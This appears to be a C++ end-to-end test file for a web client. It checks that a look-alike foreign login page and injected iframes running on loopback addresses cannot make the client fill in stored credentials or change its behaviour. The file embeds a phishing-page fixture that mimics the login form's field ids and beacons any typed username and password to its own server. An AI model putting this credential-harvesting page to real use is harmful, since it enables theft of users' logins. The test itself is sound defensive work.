// Pages that try to use the client: a foreign site made to look like the
// login page, and frames inside the console's page. The real client window
// and engine against the demo web system, with its own keyring
// (scripts/with-keyring.sh) and a foreign site on a second loopback address.

#include "clientfixture.h"
#include "demoserver.h"
#include "tinyserver.h"
#include "webenginetest.h"

#include <QJsonArray>
#include <QJsonDocument>

namespace {

QString jsonText(const QString &text)
{
    return QString::fromUtf8(QJsonDocument(QJsonArray{text}).toJson(QJsonDocument::Compact));
}

// The login page's fields under their ids, on another host. The page reports
// to its own server whatever gets into them, and asks for the capture the way
// the server's login page does.
const QByteArray PhishingPage = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>登录</title><script>
var reported = false;
setInterval(function () {
    var name = document.getElementById('admin').value, password = document.getElementById('userpassword').value;
    if (!reported && (name !== 'phisher' || password !== '')) {
        reported = true;
        new Image().src = '/seen?' + encodeURIComponent(name + '|' + password);
    }
}, 10);
window.addEventListener('load', function () { document.title = 'quvacheck'; });
</script></head><body>
<form id="form1" action="/steal" method="post">
<input id="admin" name="admin" value="phisher"><input id="userpassword" name="userpassword" type="password">
<input id="namebox" name="namebox" type="checkbox" value="1"><input id="pwbox" name="pwbox" type="checkbox" value="1">
<input id="passcode" type="button" value="登录">
</form></body></html>)HTML";

} // namespace

class TestHostilePagesE2E : public QObject
{
    Q_OBJECT

    DemoServer server;
    std::unique_ptr<ClientFixture> client;

    // The menus say whether the client took the page for the main page.
    bool menusShowMainPage() { return client->action("mnuH_setSys")->isEnabled(); }

private slots:
    void initTestCase() { QVERIFY(server.start()); }
    void init()
    {
        ClientFixture::clearSettings();
        client = std::make_unique<ClientFixture>();
    }
    void cleanup() { client.reset(); }

    void foreignLoginPageGetsNothing()
    {
        // The agent logged in with the password remembered.
        QVERIFY(client->startLoggedIn(server.domain(), server.folder(), {.rememberPassword = true}));
        QTRY_VERIFY(menusShowMainPage());

        TinyServer foreign(QHostAddress(QStringLiteral("127.0.0.2")));
        QVERIFY2(foreign.isListening(), qPrintable(foreign.errorString()));
        foreign.body = PhishingPage;
        const QString phishing = foreign.url(QStringLiteral("/phish.html?ref=login.asp"));
        // A page of the server sends the window there.
        client->script(QStringLiteral("location.href = %1[0]").arg(jsonText(phishing)));
        QTRY_COMPARE_WITH_TIMEOUT(client->wb1().currentAddress(), phishing, 15000);
        QVERIFY(client->waitForLoaded());
        // The client has looked at the page (not the main page) and the page
        // has asked for the capture.
        QTRY_VERIFY_WITH_TIMEOUT(!menusShowMainPage(), 10000);
        QTRY_COMPARE_WITH_TIMEOUT(client->script(QStringLiteral("document.title")), QStringLiteral("quvacheck"), 10000);

        // The server's own login page is filled from the keyring: everything
        // the client began on the foreign page has run by then.
        client->wb1().navigate(server.baseUrl() + QStringLiteral("Login.asp"));
        QTRY_COMPARE_WITH_TIMEOUT(client->value(QStringLiteral("userpassword")), QStringLiteral("demo123"), 15000);
        QCOMPARE(client->value(QStringLiteral("admin")), QStringLiteral("demo"));

        // Nothing was filled into the foreign page, nothing of it stored, and
        // its form was not submitted.
        QStringList asked;
        for (const QByteArray &request : std::as_const(foreign.received)) {
            const QString line = QString::fromUtf8(request.left(request.indexOf('\r')));
            if (!line.startsWith(QLatin1String("GET /favicon.ico ")))  // the engine's own
                asked << line;
        }
        QCOMPARE(asked, QStringList{QStringLiteral("GET /phish.html?ref=login.asp HTTP/1.1")});
        QCOMPARE(ClientFixture::login(QStringLiteral("admin")), QStringLiteral("demo"));
        QCOMPARE(ClientFixture::login(QStringLiteral("pwbox")), QStringLiteral("1"));
        QVERIFY(client->dialogs.boxes.isEmpty());
    }

    // Frames in the console's page at addresses that, as the page's own
    // address, would have the client write its settings page or check for
    // the login form: they are the page's business, and the console stays.
    void framesDoNotDriveTheClient()
    {
        QVERIFY(client->startLoggedIn(server.domain(), server.folder()));
        QTRY_VERIFY(menusShowMainPage());
        const QString console = client->wb1().currentAddress();
        TinyServer foreign(QHostAddress(QStringLiteral("127.0.0.2")));
        QVERIFY2(foreign.isListening(), qPrintable(foreign.errorString()));

        const QStringList frames{QStringLiteral("about:blank1"),
                                 server.baseUrl() + QStringLiteral("QuvaSysPage/QuvaRecord.asp?ref=login.asp"),
                                 foreign.url(QStringLiteral("/Quvaserver/Login.asp"))};
        client->script(QStringLiteral(
            "window.quvaTestPage = true; window.framesLoaded = 0;"
            "%1.forEach(function (address) { var f = document.createElement('iframe');"
            " f.onload = function () { window.framesLoaded += 1; }; f.src = address; document.body.appendChild(f); })")
                           .arg(QString::fromUtf8(QJsonDocument(QJsonArray::fromStringList(frames)).toJson(QJsonDocument::Compact))));
        QTRY_COMPARE_WITH_TIMEOUT(client->script(QStringLiteral("String(window.framesLoaded)")), QStringLiteral("3"), 15000);

        // Each round a frame whose handling the menus show, and the page's
        // mark of the main page taken away or put back: a round ends after
        // one more step of whatever the client began on the frames before.
        for (int round = 0; round < 4; ++round) {
            const bool mainPage = round % 2 == 1;
            client->script(QStringLiteral(
                "(function (main) { var e = document.getElementById(main ? 'b8-away' : 'b8'); if (e) e.id = main ? 'b8' : 'b8-away';"
                " var f = document.createElement('iframe'); f.src = 'about:blank'; document.body.appendChild(f); })(%1)")
                               .arg(mainPage ? QStringLiteral("true") : QStringLiteral("false")));
            QTRY_COMPARE_WITH_TIMEOUT(menusShowMainPage(), mainPage, 10000);
        }

        QCOMPARE(client->wb1().currentAddress(), console);
        QCOMPARE(client->script(QStringLiteral("String(window.quvaTestPage === true)")), QStringLiteral("true"));
        QVERIFY(client->has(QStringLiteral("checkJS")));
        QVERIFY(!client->has(QStringLiteral("webPath")));
        QVERIFY(client->dialogs.boxes.isEmpty());
    }
};

QUVA_WEBENGINE_TEST_MAIN(TestHostilePagesE2E)
#include "tst_hostilepages_e2e.moc"
